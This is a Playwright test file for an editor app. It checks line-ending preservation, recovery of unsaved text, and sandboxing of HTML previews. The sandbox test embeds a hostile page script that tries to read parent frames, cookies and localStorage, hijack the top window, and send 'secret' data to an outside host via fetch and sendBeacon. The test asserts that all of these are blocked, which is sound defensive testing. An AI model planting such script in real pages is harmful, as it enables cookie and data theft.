@@ -1,0 +1,169 @@
+import { readFile, rm, writeFile } from "node:fs/promises";
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
+import { join } from "node:path";
+import type { Page } from "playwright-core";
+import type { Daemon } from "../../daemon/daemon.ts";
+import { appTest } from "./page-test.ts";
+
+const folderOf = ({ host }: Daemon) =>
+  host.world.workspaces.directory.entries.find(({ name }) => name === "main")!.workspaceDirectory;
+const tabOf = (page: Page, name: string) => page.getByRole("tab", { name: new RegExp(`^${name}`) });
+const textOf = (page: Page) => page.locator(".cm-content").filter({ visible: true });
+
+async function openFiles(page: Page, address: string): Promise<void> {
+  await page.goto(address);
+  await page.getByRole("button", { name: /(^|, )main(,|$)/ }).click();
+  await page.getByRole("textbox", { name: "Message agent..." }).waitFor();
+  await page.keyboard.press("Control+E");
+  await page.getByRole("tab", { name: "Files" }).click();
+}
+
+const openFile = (page: Page, name: string) => page.getByRole("treeitem", { name, exact: true }).click();
+
+appTest(
+  "what is typed is soon on the disk with the line ends that were there, while an agent works on the same file",
+  async ({ page, daemon, address, expect }) => {
+    const file = join(folderOf(daemon), "mixed.txt");
+    const onDisk = (text: string) => expect.poll(() => readFile(file, "utf8"), { timeout: 8000 }).toBe(text);
+    await writeFile(file, "one\r\ntwo\nthree\r\nfour\r\n");
+    await openFiles(page, address);
+    await openFile(page, "mixed.txt");
+    await textOf(page).click();
+    await page.keyboard.press("Control+Home");
+    await page.keyboard.press("End");
+    await page.keyboard.type("1");
+    await onDisk("one1\r\ntwo\nthree\r\nfour\r\n");
+    // Both halves of a line end go together, and the arrow keys pass them as one.
+    await page.keyboard.press("Delete");
+    await page.keyboard.press("ArrowDown");
+    await page.keyboard.press("End");
+    await page.keyboard.press("ArrowRight");
+    await page.keyboard.press("Backspace");
+    await page.keyboard.type("+");
+    await onDisk("one1two\nthree+four\r\n");
+
+    // The agent changes another line: the cursor stays where it is, and so do the steps back.
+    await writeFile(file, "agent\none1two\nthree+four\r\n");
+    await textOf(page).getByText("agent").waitFor();
+    await page.keyboard.type("-");
+    await onDisk("agent\none1two\nthree+-four\r\n");
+    await page.keyboard.press("Control+Z");
+    await page.keyboard.press("Control+Z");
+    await onDisk("agent\none1two\nthree\r\nfour\r\n");
+
+    // Slow writes, and somebody who goes on typing.
+    daemon.host.faults.beforeAnswer = ({ type }) =>
+      type === "fs.file.write.request" ? new Promise((resolve) => setTimeout(resolve, 1500)) : undefined;
+    await page.keyboard.press("Control+End");
+    for (const letter of "slowly") {
+      await page.keyboard.type(letter);
+      await page.keyboard.press("Control+S");
+      await page.waitForTimeout(300);
+      expect(await page.getByTestId("file-conflict-alert").count()).toBe(0);
+    }
+    await onDisk("agent\none1two\nthree\r\nfour\r\nslowly");
+    daemon.host.faults.beforeAnswer = undefined;
+  },
+);
+
+appTest(
+  "unsaved text outlives a smaller window, a lost line and a deleted file, until the person gives it up",
+  async ({ page, daemon, address, expect }) => {
+    const file = join(folderOf(daemon), "draft.txt");
+    await writeFile(file, "before\n");
+    await openFiles(page, address);
+    await openFile(page, "draft.txt");
+    await textOf(page).click();
+    await page.keyboard.press("Control+Home");
+    const refuseToWrite = ({ type }: { type: string }) => {
+      if (type === "fs.file.write.request") throw new Error("The disk is full");
+    };
+    daemon.host.faults.beforeRequest = refuseToWrite;
+    await page.keyboard.type("mine ");
+    await page.getByText("Save failed").waitFor();
+    await page.setViewportSize({ width: 390, height: 800 });
+    await textOf(page).getByText("mine before").waitFor();
+    await page.setViewportSize({ width: 1280, height: 800 });
+    daemon.sessions.drop();
+    await textOf(page).getByText("mine before").waitFor();
+
+    daemon.host.faults.beforeRequest = undefined;
+    await writeFile(file, "agent\n");
+    await page.getByText("This file changed on disk").waitFor();
+    await rm(file);
+    await page.getByText("This file was deleted").waitFor();
+    await writeFile(file, "agent\n");
+    await page.getByRole("button", { name: "Overwrite" }).click();
+    await expect.poll(() => readFile(file, "utf8")).toBe("mine before\n");
+
+    // The tab of a text that cannot be saved asks before it closes, and the next file opens beside it.
+    daemon.host.faults.beforeRequest = refuseToWrite;
+    await textOf(page).click();
+    await page.keyboard.type("x");
+    await page.getByText("Save failed").waitFor();
+    await openFile(page, "package.json");
+    await tabOf(page, "package.json").waitFor();
+    const questions: string[] = [];
+    page.once("dialog", (dialog) => {
+      questions.push(dialog.message());
+      void dialog.accept();
+    });
+    await tabOf(page, "draft.txt").click({ button: "middle" });
+    await tabOf(page, "draft.txt").waitFor({ state: "detached" });
+    expect(questions).toHaveLength(1);
+    daemon.host.faults.beforeRequest = undefined;
+    await openFile(page, "draft.txt");
+    await textOf(page).getByText("mine before").waitFor();
+    expect(await readFile(file, "utf8")).toBe("mine before\n");
+  },
+);
+
+const leaks = (outside: string) => `
+  <h1>Page</h1> <a href="#far">Down</a> <a href="${outside}/link">Out</a> <img src="${outside}/image">
+  <p id="far" style="margin-top: 3000px">Far</p>
+  <script>
+    const attempts = [
+      () => parent.document.title, () => top.document.title, () => localStorage.length, () => document.cookie,
+      () => void (top.location = "${outside}/top"),
+    ];
+    window.reached = attempts.filter((attempt) => { try { attempt(); return true } catch { return false } }).length;
+    fetch("${outside}/fetch").catch(() => {});
+    navigator.sendBeacon("${outside}/beacon", "secret");
+  </script>`;
+
+appTest(
+  "an HTML file runs as a page that reaches neither the app nor the network",
+  async ({ browser, daemon, address, expect }) => {
+    const asked: (string | undefined)[] = [];
+    const server = createServer(({ url }, response) => {
+      asked.push(url);
+      response.end();
+    });
+    await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
+    const outside = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+    await writeFile(join(folderOf(daemon), "page.html"), leaks(outside));
+    // What the browser refuses stands in its console.
+    const page = await browser.newPage();
+    await openFiles(page, address);
+    await openFile(page, "page.html");
+    const shown = page.getByTestId("file-html-preview").contentFrame().locator("iframe").contentFrame();
+    const run = (code: string) => shown.locator("body").evaluate(code);
+    await shown.getByText("Page").waitFor();
+    expect(await run("reached")).toBe(0);
+
+    await shown.getByText("Down").click();
+    await expect.poll(() => run("scrollY > 1000")).toBe(true);
+    // Whatever it tries, it is put back.
+    await page.waitForTimeout(1000);
+    await shown.getByText("Out").click();
+    await expect.poll(() => run("scrollY").catch(() => -1)).toBe(0);
+    await shown.getByText("Page").waitFor();
+    await run(`void setTimeout(() => (location = "${outside}/leave?secret"))`);
+    await expect.poll(() => run("document.readyState").catch(() => "")).toBe("complete");
+    await shown.getByText("Page").waitFor();
+    expect(asked).toEqual([]);
+    await page.close();
+    server.close();
+  },
+);
